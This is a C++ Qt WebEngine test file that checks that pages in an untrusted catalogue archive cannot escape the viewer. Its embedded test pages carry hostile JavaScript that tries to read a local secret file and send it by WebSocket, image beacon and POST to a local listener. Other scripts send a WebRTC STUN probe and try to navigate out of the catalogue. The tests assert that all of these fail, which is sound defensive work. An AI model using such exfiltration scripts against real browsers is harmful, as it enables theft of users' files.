// A catalogue arrives as an archive from anyone, so its pages are hostile until shown otherwise:
// their scripts, in the real web view on the program's own profile, try to read a file outside the
// catalogue and to send it to a listener on this machine, to lead the view out of the catalogue,
// and to open addresses in the desktop's programs without the reader's click.

#include "shell/cataloguepage.h"

#include "tests/shell/catalogueprofile.h"
#include "tests/shell/desktopurls.h"
#include "tests/shell/qtprinting.h"
#include "tests/shell/webwait.h"

#include <QHostAddress>
#include <QNetworkDatagram>
#include <QPoint>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <functional>
#include <string>

namespace morvane {
namespace {

using testing::TempCatalogue;
using testing::TestCatalogue;

const QString kMainFrame = QStringLiteral("mainFrame");
const char* const kSecret = "outside secret";

// A listener on 127.0.0.1, on TCP and UDP, that keeps whatever reaches it.
class LocalListener final {
public:
    // No port is given to listen() or bind(), so the system picks free ones; tcpAddress() and
    // udpAddress() read them back afterwards.
    LocalListener()
    {
        EXPECT_TRUE(tcp_.listen(QHostAddress::LocalHost));
        EXPECT_TRUE(udp_.bind(QHostAddress::LocalHost));
        QObject::connect(&tcp_, &QTcpServer::newConnection, [this] {
            // One newConnection signal may stand for several connections, so the loop runs until
            // the queue gives null. A connection counts as soon as it is made, even if no byte
            // follows.
            while (QTcpSocket* socket = tcp_.nextPendingConnection()) {
                ++connections_;
                QObject::connect(socket, &QTcpSocket::readyRead, [this, socket] { received_ += socket->readAll(); });
            }
        });
        QObject::connect(&udp_, &QUdpSocket::readyRead, [this] {
            // QUdpSocket does not signal readyRead again while a datagram is left unread, so all
            // of them are taken here.
            while (udp_.hasPendingDatagrams()) {
                ++datagrams_;
                received_ += udp_.receiveDatagram().data();
            }
        });
    }

    QString tcpAddress() const { return QStringLiteral("127.0.0.1:%1").arg(tcp_.serverPort()); }
    QString udpAddress() const { return QStringLiteral("127.0.0.1:%1").arg(udp_.localPort()); }

    bool reached() const { return connections_ > 0 || datagrams_ > 0; }

    // What has reached the listener by now, counting what the system holds but has not yet told.
    ::testing::AssertionResult nothingReached()
    {
        bool ignored = false;
        // With a timeout of 0 this returns at once, but a connection still waiting in the system
        // is accepted and announced, so the handler above counts it. The timed-out flag is of no
        // interest.
        tcp_.waitForNewConnection(0, &ignored);
        // Adds one however many datagrams wait, and leaves them unread, so their text is not in
        // the failure message. The verdict needs only zero or more than zero.
        if (udp_.hasPendingDatagrams()) {
            ++datagrams_;
        }
        if (!reached()) {
            return ::testing::AssertionSuccess();
        }
        return ::testing::AssertionFailure() << connections_ << " connections and " << datagrams_
                                             << " datagrams reached the listener: " << received_.toStdString();
    }

private:
    QTcpServer tcp_;
    QUdpSocket udp_;
    int connections_ = 0;
    int datagrams_ = 0;
    QByteArray received_;
};

class HostilePageTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        // The secret lies in a temporary folder of its own, apart from the catalogue that the
        // profile serves.
        outside.write("secret.txt", kSecret);
        view.setPage(page);
        view.resize(900, 700);
        view.show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&view));
    }

    QString secretUrl() const
    {
        return QUrl::fromLocalFile(QString::fromStdString(outside.path("secret.txt"))).toString();
    }

    // The catalogue's welcome page, the frameset's "mainFrame", with `body` in it.
    void writeWelcomePage(const QString& body) const
    {
        // Call this before the frameset is loaded, since the page is read then. A test that does
        // not call it gets the welcome page the catalogue already has.
        web.catalogue.write("welcome.html",
                            "<HTML><BODY><P>Welcome</P>\r\n" + body.toStdString() + "\r\n</BODY></HTML>\r\n");
    }

    ::testing::AssertionResult loadFrameset()
    {
        // The spy exists before load(), so the signal cannot slip past. The frame is waited for
        // separately, and only if the frameset's load was reported.
        QSignalSpy finished(page, &QWebEnginePage::loadFinished);
        page->load(QUrl(TestCatalogue::url("morvane.html")));
        ::testing::AssertionResult loaded = testing::received(finished);
        if (loaded) {
            loaded = testing::waitForFrame(page, kMainFrame, TestCatalogue::url("welcome.html"));
        }
        return loaded;
    }

    // Opens the frameset and waits until the welcome page's script says it is done, or until
    // something reaches the listener, whichever comes first: a request let through to the listener
    // would hold the page's load open.
    ::testing::AssertionResult runWelcomeScriptUntil(const QString& done)
    {
        page->load(QUrl(TestCatalogue::url("morvane.html")));
        // Success means only that the wait ended, so callers still have to check nothingReached().
        // Scripts pass `done` as a property of window: before the page has set it, it reads as
        // undefined and compares false, where a bare name would throw.
        return testing::waitUntil([&] { return listener.reached() || inMainFrame(done).toBool(); },
                                  "the end of the page's script");
    }

    QVariant inMainFrame(const QString& script)
    {
        // The call starts in the top page, but the frame's own eval runs the text in the frame's
        // global scope, so `location`, `document` and the page's variables are the frame's. It
        // needs both frames to be of one origin.
        return testing::runJs(page, QStringLiteral("window.frames['mainFrame'].eval(%1)").arg(testing::quoted(script)));
    }

    // Clicks the element with `id` in "mainFrame" with the mouse, as the reader does.
    void clickInMainFrame(const char* id)
    {
        testing::clickInFrame(page, view.focusProxy(), kMainFrame, QLatin1Char('#') + QLatin1String(id));
    }

    // Sends "mainFrame" to a catalogue page and waits until it is there: whatever was set going
    // before it has by then had its chance to act.
    ::testing::AssertionResult thenOpenInMainFrame(const char* name)
    {
        // The name is resolved against the frame's present address. The closing `true` gives eval
        // a plain value to return.
        inMainFrame(QStringLiteral("location.href = '%1'; true").arg(QLatin1String(name)));
        return testing::waitForFrame(page, kMainFrame, TestCatalogue::url(name));
    }

    TempCatalogue outside;
    LocalListener listener;
    testing::DesktopUrls desktop;
    testing::CatalogueProfile web;
    QWebEngineView view;
    // Declared last because its initialiser uses both web and view. The view owns the page and is
    // destroyed before web, so the page is gone before its profile, as Qt WebEngine requires.
    CataloguePage* page = new CataloguePage(&web.profile(), &view);
};

TEST_F(HostilePageTest, scriptReadingAFileOutsideAndSendingItToThisMachine_getsNothingAndSendsNothing)
{
    // The script first tries to read the secret, by a synchronous XMLHttpRequest and then by
    // fetch, and only when both have ended tries to send it by WebSocket, picture and POST. It
    // sends even when `stolen` is empty, so an open way out shows although the reading failed.
    // Each promise settles on refusal too, so `finished` becomes true when everything is blocked.
    // Both values go into one arg() call, so a percent sign in the file's address is not taken for
    // a marker.
    writeWelcomePage(QStringLiteral(R"html(<SCRIPT>
var stolen = '';
var sink = '%1';
function settle(promise) { return promise.then(function () {}, function () {}); }
try {
    var request = new XMLHttpRequest();
    request.open('GET', '%2', false);
    request.send();
    stolen += request.responseText;
} catch (e) {}
var tries = [
    settle(fetch('%2').then(function (reply) { return reply.text(); }).then(function (text) { stolen += text; })),
];
function sendOut() {
    return Promise.all([
        new Promise(function (done) {
            try {
                var socket = new WebSocket('ws://' + sink + '/');
                socket.onopen = function () { socket.send(stolen); done(); };
                socket.onerror = socket.onclose = done;
            } catch (e) { done(); }
        }),
        new Promise(function (done) {
            var picture = new Image();
            picture.onload = picture.onerror = done;
            picture.src = 'http://' + sink + '/picture.gif?' + encodeURIComponent(stolen);
        }),
        settle(fetch('http://' + sink + '/post', {method: 'POST', body: stolen, mode: 'no-cors'})),
    ]);
}
var finished = false;
Promise.all(tries).then(sendOut).then(function () { finished = true; });
</SCRIPT>)html")
                         .arg(listener.tcpAddress(), secretUrl()));
    ASSERT_TRUE(runWelcomeScriptUntil(QStringLiteral("window.finished === true")));

    EXPECT_TRUE(listener.nothingReached());
    // Had either read worked, this would hold the text of kSecret.
    EXPECT_EQ(inMainFrame(QStringLiteral("stolen")).toString(), QString());
}

TEST_F(HostilePageTest, scriptOpeningAPeerConnectionToThisMachine_sendsNoDatagram)
{
    // Without RTCPeerConnection `gathered` is true from the start and the test ends at once.
    // Otherwise the UDP listener is named as the STUN server, the data channel gives the offer
    // something to negotiate, and setLocalDescription starts the gathering that would send
    // datagrams to it. The event that closes the gathering carries no candidate, so it is skipped.
    writeWelcomePage(QStringLiteral(R"html(<SCRIPT>
var gathered = typeof RTCPeerConnection === 'undefined';
var candidates = [];
if (!gathered) {
    var peer = new RTCPeerConnection({iceServers: [{urls: 'stun:%1'}]});
    peer.createDataChannel('out');
    peer.onicecandidate = function (event) { if (event.candidate) { candidates.push(event.candidate.candidate); } };
    peer.onicegatheringstatechange = function () { gathered = peer.iceGatheringState === 'complete'; };
    peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });
}
</SCRIPT>)html")
                         .arg(listener.udpAddress()));
    ASSERT_TRUE(runWelcomeScriptUntil(QStringLiteral("window.gathered === true")));

    EXPECT_TRUE(listener.nothingReached());
    // Nothing was offered to the page either; a failure prints the candidates, parted by bars.
    EXPECT_EQ(inMainFrame(QStringLiteral("candidates.join(' | ')")).toString(), QString());
}

TEST_F(HostilePageTest, scriptLeadingTheViewOrAFrameOutOfTheCatalogue_isRefused)
{
    // Loaded once for all rows, so a row that did lead the view away would spoil those after it.
    ASSERT_TRUE(loadFrameset());
    const QUrl frameset(TestCatalogue::url("morvane.html"));
    const QString listenerPage = QStringLiteral("http://%1/page.html").arg(listener.tcpAddress());
    const struct {
        const char* name;
        QString script;
    } cases[] = {
        {"the top frame to a file", QStringLiteral("top.location.href = '%1'; true").arg(secretUrl())},
        {"the top frame to this machine", QStringLiteral("top.location.href = '%1'; true").arg(listenerPage)},
        {"its own frame to a file", QStringLiteral("location.href = '%1'; true").arg(secretUrl())},
        {"its own frame to this machine", QStringLiteral("location.href = '%1'; true").arg(listenerPage)},
        {"a form sent to this machine",
         QStringLiteral("var form = document.createElement('form'); form.action = '%1'; form.method = 'post';"
                        " document.body.appendChild(form); form.submit(); true")
             .arg(listenerPage)},
    };
    // The target alternates, a.html, b.html, a.html and so on, because the frame still shows the
    // last row's page: sent to the same name again, the wait would be met before anything had
    // happened.
    const char* next = "a.html";
    for (const auto& row : cases) {
        SCOPED_TRACE(row.name);
        inMainFrame(row.script);
        ASSERT_TRUE(thenOpenInMainFrame(next));
        // A navigation let through would by now have shown its page, or the engine's error page
        // under its address.
        ASSERT_TRUE(testing::waitUntil([&] { return !page->isBusy(); }, "an idle page"));
        // The page's URL is that of the top frame, so it gives away only the first two rows. The
        // other three act on the script's own frame and show in frameLocation.
        EXPECT_EQ(page->url(), frameset);
        EXPECT_EQ(testing::frameLocation(page, kMainFrame), TestCatalogue::url(next));
        EXPECT_TRUE(listener.nothingReached());
        // The std::string makes this a comparison of text; two char pointers would compare
        // addresses.
        next = next == std::string("a.html") ? "b.html" : "a.html";
    }
}

TEST_F(HostilePageTest, clickedLinksToOtherSchemes_openInTheDesktopsOwnPrograms)
{
    // The second link points at the listener, so the test also shows that the view hands the
    // address over without connecting to it. The third asks for a new window, which takes another
    // way through the engine than a plain link.
    writeWelcomePage(QStringLiteral(R"html(
<P><A id="mail" href="mailto:band@example.org">Write to the band</A></P>
<P><A id="web" href="http://%1/tour.html">Tour dates</A></P>
<P><A id="secure" href="https://example.org/" target="_blank">Label</A></P>
)html")
                         .arg(listener.tcpAddress()));
    ASSERT_TRUE(loadFrameset());
    QSignalSpy opened(&desktop, &testing::DesktopUrls::urlOpened);
    const QString expected[] = {
        QStringLiteral("mailto:band@example.org"),
        QStringLiteral("http://%1/tour.html").arg(listener.tcpAddress()),
        QStringLiteral("https://example.org/"),
    };
    int clicked = 0;
    // The ids are in the order of `expected`. For "web", the second, clicked is 2: the loop waits
    // for two signals and compares the last address with expected[1].
    for (const char* id : {"mail", "web", "secure"}) {
        SCOPED_TRACE(id);
        clickInMainFrame(id);
        ++clicked;
        ASSERT_TRUE(testing::waitUntil([&] { return opened.size() >= clicked; }, "the desktop's program"));
        EXPECT_EQ(desktop.opened().last().toString(), expected[clicked - 1]);
    }
    // The waits accept more signals than clicks, so the exact total is checked here: no link was
    // opened twice.
    EXPECT_EQ(desktop.opened().size(), 3);
    EXPECT_EQ(page->url(), QUrl(TestCatalogue::url("morvane.html")));
    EXPECT_EQ(testing::frameLocation(page, kMainFrame), TestCatalogue::url("welcome.html"));
    EXPECT_TRUE(listener.nothingReached());
}

TEST_F(HostilePageTest, linksToOtherSchemesFollowedWithoutTheReadersClickOnThem_openNothing)
{
    writeWelcomePage(QStringLiteral(R"html(
<P><A id="mail" href="mailto:band@example.org">Write to the band</A></P>
<P><A id="file" href="%1">A file of the reader's</A></P>
<P><BUTTON id="lure" onclick="top.location.href = 'mailto:lure@example.org'">Next page</BUTTON></P>
)html")
                         .arg(secretUrl()));
    // Hides the fixture's member of the same name for the rest of this test; the helpers still use
    // the member.
    const QString web = QStringLiteral("http://%1/page.html").arg(listener.tcpAddress());
    // The first four rows have no click by the reader at all. In the fifth the click is real but
    // lands on a button, not on a link, and in the sixth it lands on a link whose scheme is file.
    // Together with the test above they mark the rule: the reader's own click on the link, and not
    // for a file.
    const struct {
        const char* name;
        std::function<void()> act;
    } cases[] = {
        {"a script clicks a link",
         [&] { inMainFrame(QStringLiteral("document.getElementById('mail').click(); true")); }},
        {"a script leads the top frame",
         [&] { inMainFrame(QStringLiteral("top.location.href = 'mailto:x@example.org'; true")); }},
        {"a script leads its frame", [&] { inMainFrame(QStringLiteral("location.href = '%1'; true").arg(web)); }},
        {"a script opens a window", [&] { inMainFrame(QStringLiteral("window.open('%1'); true").arg(web)); }},
        {"the reader clicks a button whose script leads away", [&] { clickInMainFrame("lure"); }},
        {"the reader clicks a link to a file", [&] { clickInMainFrame("file"); }},
    };
    const char* next = "a.html";
    for (const auto& row : cases) {
        SCOPED_TRACE(row.name);
        // Loaded afresh for each row, since the row before left the frame on a.html or b.html,
        // without the links and the button that the rows use.
        ASSERT_TRUE(loadFrameset());
        row.act();
        ASSERT_TRUE(thenOpenInMainFrame(next));
        // The message is built only when the check fails, so first() is not called on an empty
        // list.
        EXPECT_TRUE(desktop.opened().isEmpty()) << desktop.opened().first().toString().toStdString();
        EXPECT_EQ(page->url(), QUrl(TestCatalogue::url("morvane.html")));
        next = next == std::string("a.html") ? "b.html" : "a.html";
    }
    // The listener's counts are kept across the rows, so one check at the end covers them all.
    EXPECT_TRUE(listener.nothingReached());
}

} // namespace
} // namespace morvane
